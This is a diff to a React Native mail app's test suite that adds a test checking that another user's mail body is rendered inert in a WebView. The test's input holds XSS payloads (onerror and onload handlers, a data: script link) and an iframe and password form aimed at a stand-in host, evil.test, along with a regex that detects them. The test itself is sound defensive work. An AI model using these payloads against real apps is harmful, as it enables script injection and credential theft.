@@ -1,4 +1,5 @@
 import { act, fireEvent, screen, waitFor } from '@testing-library/react-native';
+import { WebView } from 'react-native-webview';
 
 import { textOf } from '../../../testing/render';
 import { renderScreen, restoreTransportAfterEach } from '../../../testing/renderScreen';
@@ -48,6 +49,23 @@ describe('MailsScreen', () => {
     await screen.findByText('Subject 2');
     expect(store.getState().mail.isUpdateListScreen).toBe(false);
     expect(transport.calls.every((c) => c.path === PAGE(1).slice(4))).toBe(true);
+  });
+});
+
+describe('ViewMailScreen', () => {
+  it("draws another user's mail as text only: nothing in it runs, loads or sends", async () => {
+    const hostile = {
+      ...mail(9),
+      body:
+        '<p>Hello</p><img src=x onerror="steal()"><svg onload="steal()"></svg>' +
+        '<a href="data:text/html,<script>steal()</script>">open</a><iframe src="https://evil.test/"></iframe>' +
+        '<form action="https://evil.test/login"><input type="password" name="p"></form>',
+    };
+    await renderScreen('ViewMail', { params: { mail: { ...hostile, content: [hostile] } } });
+    await screen.findByText('Bo');
+    const html: string = screen.UNSAFE_getByType(WebView).props.source.html;
+    expect(html).toContain('<p>Hello</p>');
+    expect(html).not.toMatch(/onerror|onload|data:|<iframe|<form|<input|evil\.test/);
   });
 });
 
